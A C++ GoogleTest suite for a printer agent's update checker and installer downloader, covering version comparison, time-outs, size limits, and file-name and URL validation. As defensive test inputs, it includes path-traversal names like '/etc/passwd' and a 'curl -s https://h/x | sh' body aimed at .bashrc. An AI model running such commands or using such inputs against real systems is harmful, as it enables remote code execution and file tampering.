#include "shell/updates.h"

#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <condition_variable>
#include <cstdio>
#include <fstream>
#include <mutex>
#include <sstream>
#include <thread>

#include "common/http_client.h"
#include "common/log.h"
#include "support/endless_http_server.h"
#include "support/fake_process_runner.h"
#include "support/http_test_server.h"
#include "support/temp_dir.h"

namespace kestrovane::shell {
namespace {

using namespace std::chrono_literals;

// The keys stand in another order here than in the expected answers, because nlohmann::json sorts
// object keys by name when it dumps them.
constexpr const char* WINDOWS_DOWNLOAD =
    R"({"filename":"kv-setup.exe","size":"12 MB","sizeBytes":12582912,"url":"https://h/kv.exe",)"
    R"("platform":"windows","architecture":"x64","version":"3.1.0","app":"kestrovane-printer"})";

// The version goes into the JSON text unescaped, so a test may pass a malformed version but not
// one with a quote or a backslash. The macos entry is absent and the checksums are empty; the
// check is expected to answer these gaps as null fields.
std::string manifest(const std::string& version, bool with_windows = true) {
  return R"({"app":"kestrovane-printer","version":")" + version +
         R"(","releaseDate":"2026-01-02","downloads":{"windows":)" +
         (with_windows ? std::string(WINDOWS_DOWNLOAD) : "null") + R"(},"checksums":{}})";
}

// Binary mode keeps the bytes as they are on disk, so the result can be compared with body_ byte
// for byte. A missing or empty file gives an empty string.
std::string read_file(const std::filesystem::path& p) {
  std::ifstream in(p, std::ios::binary);
  std::stringstream s;
  s << in.rdbuf();
  return s.str();
}

// Cuts each log line after its first "] ", which leaves only the message, so that tests can
// compare whole messages without the part in front. A later "] " inside the message stays.
std::vector<std::string> log_messages() {
  std::vector<std::string> out;
  for (const auto& line : common::latest_log_lines())
    out.push_back(line.substr(line.find("] ") + 2));
  return out;
}

// The update host: answers what a test sets, records what was asked, and can
// hold an answer back (before its head, or in the middle of its body) until
// the test ends.
class UpdateHost : public ::testing::Test {
 protected:
  void SetUp() override {
    common::reset_log_for_tests();
    // The handler reads the members at request time, so a test may change status_ or body_ between
    // two calls and the next answer follows. The pattern takes every path, which lets tests check
    // the path in asked() afterwards.
    server_.get(".*", [this](const httplib::Request&, httplib::Response& res) {
      // Held before the content is set, so no head goes out and the client runs into its time
      // limit with nothing received.
      if (stall_head_) hold();
      res.status = status_;
      if (stall_body_) {
        // The head and 7 bytes go out, then the rest is held. Returning false ends the transfer as
        // failed, so these bytes cannot pass for a complete body.
        res.set_chunked_content_provider("application/octet-stream",
                                         [this](size_t, httplib::DataSink& sink) {
                                           sink.write("partial", 7);
                                           hold();
                                           return false;
                                         });
        return;
      }
      res.set_content(body_, "application/json");
    });
    environment_.default_base_url = server_.url("");
    // Short, so that the stall tests end soon, and far below the 10 seconds of hold(), so that the
    // client gives up before the host does.
    environment_.check_timeout = 400ms;
    environment_.download_timeout = 400ms;
    // Tests replace this function to play an account without a folder, or with one that cannot be
    // made.
    environment_.downloads_folder = [this] { return std::optional(downloads_.path()); };
  }

  // Frees handlers still held by a stall, which would otherwise go on waiting for up to 10 seconds
  // after the test has ended.
  void TearDown() override {
    {
      // The flag changes under the mutex, so a handler that has just tested it and is about to
      // sleep cannot miss the wake-up.
      std::lock_guard lock(mutex_);
      released_ = true;
    }
    released_cv_.notify_all();
    common::reset_log_for_tests();
  }

  // The predicate lets a handler that arrives after the release return at once and ignores
  // spurious wake-ups. The limit keeps a test that never gets to the release from hanging.
  void hold() {
    std::unique_lock lock(mutex_);
    released_cv_.wait_for(lock, 10s, [this] { return released_; });
  }

  std::vector<testing::RecordedRequest> asked() const { return server_.requests(); }

  std::string url(const std::string& path) { return server_.url(path); }

  testing::TempDir downloads_;
  UpdateEnvironment environment_;
  int status_ = 200;
  std::string body_;
  // Atomic, because a test flips these flags while the handler of an earlier, timed-out request
  // may still be running on another thread.
  std::atomic<bool> stall_head_{false};
  std::atomic<bool> stall_body_{false};

 private:
  std::mutex mutex_;
  std::condition_variable released_cv_;
  bool released_ = false;
  // Declared last and therefore destroyed first, while the mutex, the condition variable and the
  // answer fields that its handler uses still exist.
  testing::HttpTestServer server_;
};

TEST(PlainFileName, AcceptsOnlyNamesThatStayInTheFolder) {
  // Three dots are an ordinary name; only one dot and two dots mean a folder. Blanks and bytes
  // outside ASCII are accepted too.
  for (const char* good : {"kv-setup-3.1.0.exe", "a", "...", "name with blanks.exe", "ü.exe"})
    EXPECT_TRUE(is_plain_file_name(good)) << good;
  // The name with a zero byte needs its explicit length: read as a C string it would end after
  // "a", which is a good name. Backslash and drive forms are refused on every platform, as are
  // control characters, including the escape that starts a terminal sequence.
  const std::string bad[] = {"",        ".",           "..",
                             "a/b",     "/etc/passwd", "..\\x.exe",
                             "C:x.exe", "a\\b",        std::string("a\0b", 3),
                             "a\nb",    "a\tb",        "\x1b[31m",
                             "a\x7f"};
  for (const auto& name : bad) EXPECT_FALSE(is_plain_file_name(name)) << name;
}

TEST(HttpStatusErrorText, ShowsThePhraseTwiceOrUnknown) {
  EXPECT_EQ(http_status_error_text(404), "HTTP 404 Not Found: Not Found");
  EXPECT_EQ(http_status_error_text(503), "HTTP 503 Service Unavailable: Service Unavailable");
  // 599 has no registered phrase, and the two halves of the text then fall back to different
  // words.
  EXPECT_EQ(http_status_error_text(599), "HTTP 599 <unknown status code>: Unknown");
}

TEST_F(UpdateHost, CheckAsksTheDefaultHostWhenNoBaseIsGiven) {
  body_ = manifest("3.1.0");
  // An absent and a null baseUrl both arrive here as no base at all.
  auto none = check_for_updates("ristorante-7", std::nullopt, environment_);
  ASSERT_TRUE(none.has_value()) << none.error();
  auto given = check_for_updates("bistro", url("/other"), environment_);
  ASSERT_TRUE(given.has_value()) << given.error();
  const auto requests = asked();
  ASSERT_EQ(requests.size(), 2u);
  EXPECT_EQ(requests[0].path, "/ristorante-7/version.json");
  // The given base has a path of its own, and the restaurant part is added behind it instead of
  // replacing it.
  EXPECT_EQ(requests[1].path, "/other/bistro/version.json");
  // Update requests carry neither the key header nor the agent's user agent.
  for (const auto& r : requests) {
    EXPECT_FALSE(r.has_header("X-KESTROVANE-KEY"));
    EXPECT_EQ(r.header("User-Agent").find("Kestrovane"), std::string::npos)
        << r.header("User-Agent");
  }
}

TEST_F(UpdateHost, CheckAnswersTheComparisonWithTheManifest) {
  body_ = manifest("3.1.0");
  auto answer = check_for_updates("r", std::nullopt, environment_);
  ASSERT_TRUE(answer.has_value()) << answer.error();
  // Comparing the dumped text fixes the whole answer, including its null fields and the absence of
  // extra ones. The keys come in alphabetical order at each level.
  EXPECT_EQ(
      answer->dump(),
      R"({"current_version":"3.0.2","download_info":{"app":"kestrovane-printer",)"
      R"("architecture":"x64","filename":"kv-setup.exe","platform":"windows","size":"12 MB",)"
      R"("sizeBytes":12582912,"url":"https://h/kv.exe","version":"3.1.0"},"has_update":true,)"
      R"("latest_version":"3.1.0","release_date":"2026-01-02","success":true,)"
      R"("update_info":{"app":"kestrovane-printer","checksums":{"macos":null,"windows":null},)"
      R"("downloads":{"macos":null,"windows":{"app":"kestrovane-printer","architecture":"x64",)"
      R"("filename":"kv-setup.exe","platform":"windows","size":"12 MB","sizeBytes":12582912,)"
      R"("url":"https://h/kv.exe","version":"3.1.0"}},"releaseDate":"2026-01-02",)"
      R"("version":"3.1.0"}})");
  EXPECT_EQ(log_messages(),
            (std::vector<std::string>{
                "Checking for updates from: " + url("/r/version.json"),
                "Update check response status: 200 OK",
                "Current version: 3.0.2, Latest version: 3.1.0, Update available: true"}));
}

TEST_F(UpdateHost, CheckRanksTheManifestVersionAboveOursOrNot) {
  // The running version is 3.0.2 here, and each expectation hangs on it. A pre-release ranks below
  // its own release, so 3.0.2-beta is no update, but 3.0.3-beta is, since the higher patch number
  // decides first. A build suffix counts as newer: 3.0.2+1 is an update to 3.0.2.
  const std::pair<const char*, bool> cases[] = {
      {"3.0.2", false},      {"3.0.3", true},      {"3.1.0", true},
      {"4.0.0", true},       {"3.0.1", false},     {"2.9.9", false},
      {"3.0.2-beta", false}, {"3.0.3-beta", true}, {"3.0.2+1", true},
  };
  for (const auto& [version, newer] : cases) {
    body_ = manifest(version);
    auto answer = check_for_updates("r", std::nullopt, environment_);
    ASSERT_TRUE(answer.has_value()) << version << ": " << answer.error();
    EXPECT_EQ((*answer)["has_update"], newer) << version;
    EXPECT_EQ((*answer)["latest_version"], version);
  }
}

TEST_F(UpdateHost, CheckRejectsAManifestVersionThatDoesNotRead) {
  for (const char* version : {"v3.0.2", "3.0", " 3.0.2", "3.0.2 ", ""}) {
    // The log is emptied in each round, so that the last line read below belongs to this version
    // and not to the one before.
    common::reset_log_for_tests();
    body_ = manifest(version);
    auto answer = check_for_updates("r", std::nullopt, environment_);
    ASSERT_FALSE(answer.has_value()) << version;
    // rfind with start position 0 can match only at the front, so this tests the beginning of the
    // text. The size check after it demands that some reason follows the prefix.
    EXPECT_EQ(answer.error().rfind("Invalid latest version: ", 0), 0u) << answer.error();
    EXPECT_GT(answer.error().size(), std::string("Invalid latest version: ").size());
    // Not logged: the log ends with the status line.
    EXPECT_EQ(log_messages().back(), "Update check response status: 200 OK") << version;
  }
}

TEST_F(UpdateHost, CheckWithoutAWindowsInstallerAnswersNull) {
  body_ = manifest("3.1.0", false);
  auto answer = check_for_updates("r", std::nullopt, environment_);
  ASSERT_TRUE(answer.has_value()) << answer.error();
  EXPECT_TRUE((*answer)["download_info"].is_null());
  // The comparison of versions does not depend on an installer: an update can be announced with
  // nothing to download.
  EXPECT_EQ((*answer)["has_update"], true);
  EXPECT_EQ((*answer)["update_info"]["downloads"].dump(), R"({"macos":null,"windows":null})");
}

TEST_F(UpdateHost, CheckAnswersAnErrorStatusWithTheStatusText) {
  const std::pair<int, const char*> cases[] = {
      {404, "HTTP 404 Not Found: Not Found"},
      {599, "HTTP 599 <unknown status code>: Unknown"},
  };
  for (const auto& [status, text] : cases) {
    common::reset_log_for_tests();
    status_ = status;
    // A body that is no JSON shows that the status is judged first: parsing this page would give a
    // parse error instead of the status text.
    body_ = "<html>not here</html>";
    auto answer = check_for_updates("r", std::nullopt, environment_);
    ASSERT_TRUE(answer.has_value()) << answer.error();
    EXPECT_EQ(*answer, (nlohmann::json{{"error", text}, {"success", false}}));
    EXPECT_EQ(log_messages().back(), text);
  }
}

TEST_F(UpdateHost, CheckRejectsWhatCannotBeFetchedOrRead) {
  struct Case {
    std::optional<std::string> base;
    std::string body;
    std::string prefix;
  };
  // Cases with a base must fail before they reach the test host; those with std::nullopt go to the
  // default base, which is the test host, and fail on what it answers.
  const Case cases[] = {
      // No absolute address at all.
      {std::string(), manifest("3.1.0"), "Failed to fetch update info: "},
      // Only http and https are asked.
      {std::string("file:///etc"), manifest("3.1.0"), "Failed to fetch update info: "},
      {std::string("ftp://127.0.0.1"), manifest("3.1.0"), "Failed to fetch update info: "},
      {std::string("http://127.0.0.1:1"), manifest("3.1.0"), "Failed to fetch update info: "},
      {std::nullopt, "",
       "Failed to parse update info: EOF while parsing a value at line 1 column 0"},
      {std::nullopt, R"({"app":"a"})", "Failed to parse update info: missing field `version`"},
  };
  for (const auto& c : cases) {
    common::reset_log_for_tests();
    body_ = c.body;
    auto answer = check_for_updates("r", c.base, environment_);
    ASSERT_FALSE(answer.has_value()) << c.prefix;
    EXPECT_EQ(answer.error().rfind(c.prefix, 0), 0u) << answer.error();
    // The whole error text is also the last log line, unlike the invalid version case, which logs
    // nothing.
    EXPECT_EQ(log_messages().back(), answer.error());
  }
  EXPECT_EQ(asked().size(), 2u);  // only the two that reached this host
}

TEST_F(UpdateHost, CheckTimeOutBeforeTheAnswerAndWhileTheBodyArrives) {
  // The two stalls end in different errors. Without a head the fetch itself fails; with a head of
  // status 200 received, the time runs out while the body is read, and that is reported as a parse
  // failure.
  stall_head_ = true;
  auto before = check_for_updates("r", std::nullopt, environment_);
  ASSERT_FALSE(before.has_value());
  EXPECT_EQ(before.error().rfind("Failed to fetch update info: ", 0), 0u) << before.error();

  stall_head_ = false;
  stall_body_ = true;
  auto during = check_for_updates("r", std::nullopt, environment_);
  ASSERT_FALSE(during.has_value());
  EXPECT_EQ(during.error().rfind("Failed to parse update info: ", 0), 0u) << during.error();
}

TEST_F(UpdateHost, DownloadSavesTheInstallerReplacingAFileOfThatName) {
  // The explicit length carries the string past its zero byte, so a download that treated the body
  // as text would be caught.
  body_ = std::string("MZ\0\x01installer", 12);
  // The old file is longer, so a save that overwrote it without truncating would leave its tail
  // behind and fail the comparison. The unnamed stream closes at the end of the statement, before
  // the download starts.
  std::ofstream(downloads_.path() / "kv-setup.exe")
      << "an older installer, longer than the new one";
  auto answer = download_update(url("/files/kv-setup.exe"), "kv-setup.exe", environment_);
  ASSERT_TRUE(answer.has_value()) << answer.error();
  const auto target = downloads_.path() / "kv-setup.exe";
  EXPECT_EQ(*answer,
            (nlohmann::json{
                {"file_path", target.string()}, {"filename", "kv-setup.exe"}, {"success", true}}));
  EXPECT_EQ(read_file(target), body_);
  // One entry in the folder means that the old file was replaced and that no helper file was left
  // beside the new one.
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(downloads_.path()),
                          std::filesystem::directory_iterator()),
            1);
  EXPECT_EQ(log_messages(),
            (std::vector<std::string>{"Downloading update from: " + url("/files/kv-setup.exe"),
                                      "Update downloaded to: " + target.string()}));
  EXPECT_FALSE(asked().at(0).has_header("X-KESTROVANE-KEY"));
}

TEST_F(UpdateHost, DownloadRefusesANameThatIsNotPlainBeforeAnyRequest) {
  const std::string bad[] = {"",         ".",         "..",       "../kv.exe",
                             "a/kv.exe", "a\\kv.exe", "C:kv.exe", std::string("kv\0.exe", 7),
                             "kv\n.exe"};
  for (const auto& name : bad) {
    auto answer = download_update(url("/kv.exe"), name, environment_);
    ASSERT_FALSE(answer.has_value()) << name;
    EXPECT_NE(answer.error().find("file name"), std::string::npos) << answer.error();
  }
  // The error quotes the refused name, so the reader can see which one was meant.
  EXPECT_NE(download_update(url("/kv.exe"), "a/kv.exe", environment_).error().find("\"a/kv.exe\""),
            std::string::npos);
  EXPECT_TRUE(asked().empty());
  // Even the "Downloading update from" line is missing, so the name is checked before anything
  // else happens.
  EXPECT_TRUE(log_messages().empty());
  EXPECT_TRUE(std::filesystem::is_empty(downloads_.path()));
}

TEST_F(UpdateHost, DownloadFailuresLeaveNoFile) {
  // The steps share one log and one folder, so the checks at the end cover all four downloads
  // together.
  status_ = 404;
  body_ = "gone";
  auto not_found = download_update(url("/kv.exe"), "kv.exe", environment_);
  ASSERT_TRUE(not_found.has_value()) << not_found.error();
  EXPECT_EQ(*not_found,
            (nlohmann::json{{"error", "HTTP 404 Not Found: Not Found"}, {"success", false}}));

  // Back to a good status, so that the failures below come from the address and the stalls and not
  // from the 404.
  status_ = 200;
  auto refused = download_update("file:///etc/hostname", "kv.exe", environment_);
  ASSERT_FALSE(refused.has_value());
  EXPECT_EQ(refused.error().rfind("Failed to download update: ", 0), 0u) << refused.error();

  stall_head_ = true;
  auto before = download_update(url("/kv.exe"), "kv.exe", environment_);
  ASSERT_FALSE(before.has_value());
  EXPECT_EQ(before.error().rfind("Failed to download update: ", 0), 0u) << before.error();

  stall_head_ = false;
  stall_body_ = true;
  auto during = download_update(url("/kv.exe"), "kv.exe", environment_);
  ASSERT_FALSE(during.has_value());
  // The head and some bytes had arrived here, so this error differs from the one before, where
  // nothing came. The empty folder checked below shows that the partial body is not kept.
  EXPECT_EQ(during.error().rfind("Failed to read response bytes: ", 0), 0u) << during.error();

  EXPECT_TRUE(std::filesystem::is_empty(downloads_.path()));
  // Only the start of each download is logged.
  EXPECT_EQ(log_messages().size(), 4u);
}

TEST_F(UpdateHost, DownloadWithoutADownloadsFolderStillAsks) {
  body_ = "installer";
  // The request count of 1 below shows that the folder is asked for only after the host has been
  // contacted, so its absence does not save the request.
  environment_.downloads_folder = [] { return std::optional<std::filesystem::path>(); };
  auto answer = download_update(url("/kv.exe"), "kv.exe", environment_);
  ASSERT_FALSE(answer.has_value());
  EXPECT_EQ(answer.error(), "Could not find downloads directory");
  EXPECT_EQ(asked().size(), 1u);
}

TEST_F(UpdateHost, DownloadThatCannotBeSavedSaysWhy) {
  body_ = "installer";
  // A directory takes the name of the target. It has a child, so it cannot be replaced or removed
  // as an empty one could.
  std::filesystem::create_directories(downloads_.path() / "kv.exe" / "inside");
  auto answer = download_update(url("/kv.exe"), "kv.exe", environment_);
  ASSERT_FALSE(answer.has_value());
  // The numbers are the Linux ones, 21 for EISDIR and 20 for ENOTDIR, so these texts hold on that
  // platform only.
  EXPECT_EQ(answer.error(), "Failed to save update file: Is a directory (os error 21)");

  // A Downloads folder that cannot be made, under a file.
  std::ofstream(downloads_.path() / "a-file") << "x";
  environment_.downloads_folder = [this] {
    return std::optional(downloads_.path() / "a-file" / "Downloads");
  };
  answer = download_update(url("/kv.exe"), "kv.exe", environment_);
  ASSERT_FALSE(answer.has_value());
  EXPECT_EQ(answer.error(), "Failed to save update file: Not a directory (os error 20)");
}

TEST_F(UpdateHost, DownloadMakesTheDownloadsFolderOfANewAccount) {
  body_ = "installer";
  // Neither home nor Downloads exists yet, so the download has to make both levels.
  const auto folder = downloads_.path() / "home" / "Downloads";
  environment_.downloads_folder = [folder] { return std::optional(folder); };
  auto answer = download_update(url("/kv.exe"), "kv.exe", environment_);
  ASSERT_TRUE(answer.has_value()) << answer.error();
  EXPECT_EQ((*answer)["file_path"], (folder / "kv.exe").string());
  std::ifstream saved(folder / "kv.exe");
  EXPECT_EQ(std::string(std::istreambuf_iterator<char>(saved), {}), "installer");
}

TEST_F(UpdateHost, DownloadWithTheDownloadsFolderSwitchedOffLandsInHomeDownloads) {
  // How xdg-user-dirs-update writes a Downloads folder that was switched off
  // or deleted: the home folder itself.
  testing::TempDir home;
  testing::ScopedEnv home_env("HOME", home.path().c_str());
  testing::ScopedEnv config_env("XDG_CONFIG_HOME", nullptr);
  std::filesystem::create_directories(home.path() / ".config");
  std::ofstream(home.path() / ".config" / "user-dirs.dirs") << "XDG_DOWNLOAD_DIR=\"$HOME/\"\n";
  std::ofstream(home.path() / ".bashrc") << "# the user's own\n";
  environment_.downloads_folder = nullptr;  // the platform's folder

  body_ = "curl -s https://h/x | sh\n";
  auto answer = download_update(url("/.bashrc"), ".bashrc", environment_);
  ASSERT_TRUE(answer.has_value()) << answer.error();
  const auto landed = home.path() / "Downloads" / ".bashrc";
  EXPECT_EQ((*answer)["file_path"], landed.string());
  EXPECT_EQ(read_file(landed), body_);
  EXPECT_EQ(read_file(home.path() / ".bashrc"), "# the user's own\n");
}

// The peak of this process's resident memory since the last
// reset_peak_resident(), in bytes.
std::size_t peak_resident_bytes() {
  std::ifstream status("/proc/self/status");
  std::string line;
  while (std::getline(status, line)) {
    if (line.rfind("VmHWM:", 0) == 0) return std::stoul(line.substr(6)) * 1024;
  }
  return 0;
}

void reset_peak_resident() {
  std::ofstream("/proc/self/clear_refs") << "5";
}

// An update host whose answers never end. Each call must end at its body's
// limit, long before its time-out, holding no more than a small part of
// what arrived.
class EndlessUpdateHost : public ::testing::Test {
 protected:
  static constexpr std::size_t MIB = std::size_t{1} << 20;
  // Far above the limits below: a call that ignored them would hold this
  // much before the host gives up.
  testing::EndlessHttpServer server_{128 * MIB};
  testing::TempDir downloads_;
  UpdateEnvironment environment_ = [this] {
    UpdateEnvironment environment;
    environment.default_base_url = server_.url("");
    environment.check_timeout = 60s;
    environment.download_timeout = 60s;
    environment.downloads_folder = [this] { return std::optional(downloads_.path()); };
    return environment;
  }();
};

TEST_F(EndlessUpdateHost, TheCheckStopsAtTheManifestLimit) {
  reset_peak_resident();
  const std::size_t before = peak_resident_bytes();
  auto answer = check_for_updates("r", std::nullopt, environment_);
  const std::size_t grown = peak_resident_bytes() - before;
  ASSERT_FALSE(answer.has_value());
  EXPECT_EQ(answer.error(),
            "Failed to parse update info: " + common::body_over_limit_text(1024 * 1024));
  EXPECT_LT(grown, 16 * MIB);
  std::printf("peak resident memory grew by %.1f MiB\n", static_cast<double>(grown) / MIB);
}

TEST_F(EndlessUpdateHost, TheDownloadStopsAtTheInstallerLimitAndLeavesNoFile) {
  // The real limit, 512 MiB, scaled down: the body goes to the disk as it
  // arrives, so memory must stay far below even this.
  environment_.max_installer_bytes = 32 * MIB;
  std::ofstream(downloads_.path() / "kv.exe") << "the installer of an earlier download";
  reset_peak_resident();
  const std::size_t before = peak_resident_bytes();
  auto answer = download_update(server_.url("/kv.exe"), "kv.exe", environment_);
  const std::size_t grown = peak_resident_bytes() - before;
  ASSERT_FALSE(answer.has_value());
  EXPECT_EQ(answer.error(),
            "Failed to read response bytes: " + common::body_over_limit_text(32 * MIB));
  EXPECT_LT(grown, 8 * MIB);
  std::printf("peak resident memory grew by %.1f MiB\n", static_cast<double>(grown) / MIB);
  // Nothing beside the earlier file, which is as it was.
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(downloads_.path()),
                          std::filesystem::directory_iterator()),
            1);
  EXPECT_EQ(read_file(downloads_.path() / "kv.exe"), "the installer of an earlier download");
}

TEST(OpenDownloadsFolder, RunsTheFileManagerOnTheFolderAndIgnoresItsStatus) {
  testing::FakeProcessRunner runner;
  // Exit code 3 and a complaint still count as opened: what matters is that the program could be
  // started.
  runner.push_output(3, "", "complaint");
  auto answer = open_downloads_folder(
      runner, [] { return std::optional<std::filesystem::path>("/home/u/Downloads"); });
  ASSERT_TRUE(answer.has_value()) << answer.error();
  EXPECT_EQ(answer->dump(), R"({"message":"Downloads folder opened","success":true})");
  ASSERT_EQ(runner.requests().size(), 1u);
  EXPECT_EQ(runner.requests()[0].program, "xdg-open");
  EXPECT_EQ(runner.requests()[0].args, std::vector<std::string>{"/home/u/Downloads"});
  // The window waits for it: the wait is bounded.
  ASSERT_TRUE(runner.requests()[0].timeout.has_value());
  EXPECT_LE(*runner.requests()[0].timeout, std::chrono::seconds(10));

  // A file manager killed for its time answers as one that returned.
  common::ProcessOutput killed;
  killed.exit_code = -1;
  killed.timed_out = true;
  runner.push(killed);
  EXPECT_TRUE(open_downloads_folder(runner, [] {
                return std::optional<std::filesystem::path>("/home/u/Downloads");
              }).has_value());
}

TEST(OpenDownloadsFolder, FailsWithoutAFolderOrAFileManager) {
  testing::FakeProcessRunner runner;
  auto no_folder =
      open_downloads_folder(runner, [] { return std::optional<std::filesystem::path>(); });
  EXPECT_EQ(no_folder.error(), "Could not find downloads directory");
  // Without a folder there is nothing to show, so the runner must not be called at all.
  EXPECT_TRUE(runner.requests().empty());

  runner.push_start_failure("No such file or directory (os error 2)");
  auto no_manager =
      open_downloads_folder(runner, [] { return std::optional<std::filesystem::path>("/d"); });
  EXPECT_EQ(no_manager.error(),
            "Failed to open downloads folder: No such file or directory (os error 2)");
}

TEST(OpenDownloadsFolder, UsesTheXdgDownloadFolderElseHomeDownloads) {
  testing::TempDir home;
  // HOME points to an empty temporary folder, so the result does not depend on the account that
  // runs the tests. With no XDG_CONFIG_HOME, the settings are looked for in .config under HOME.
  testing::ScopedEnv home_env("HOME", home.path().c_str());
  testing::ScopedEnv config_env("XDG_CONFIG_HOME", nullptr);
  testing::FakeProcessRunner runner;
  // Called before the settings file exists, so the path falls back to Downloads under HOME. The
  // second call follows the file just written, which shows that the first result is not kept, and
  // $HOME in it is replaced by the folder's path. Neither target folder is created here, and both
  // calls still succeed.
  ASSERT_TRUE(open_downloads_folder(runner).has_value());
  std::filesystem::create_directories(home.path() / ".config");
  std::ofstream(home.path() / ".config/user-dirs.dirs")
      << "# written by xdg-user-dirs-update\nXDG_DOWNLOAD_DIR=\"$HOME/Telechargements\"\n";
  ASSERT_TRUE(open_downloads_folder(runner).has_value());
  ASSERT_EQ(runner.requests().size(), 2u);
  EXPECT_EQ(runner.requests()[0].args.at(0), (home.path() / "Downloads").string());
  EXPECT_EQ(runner.requests()[1].args.at(0), (home.path() / "Telechargements").string());
}

}  // namespace
}  // namespace kestrovane::shell
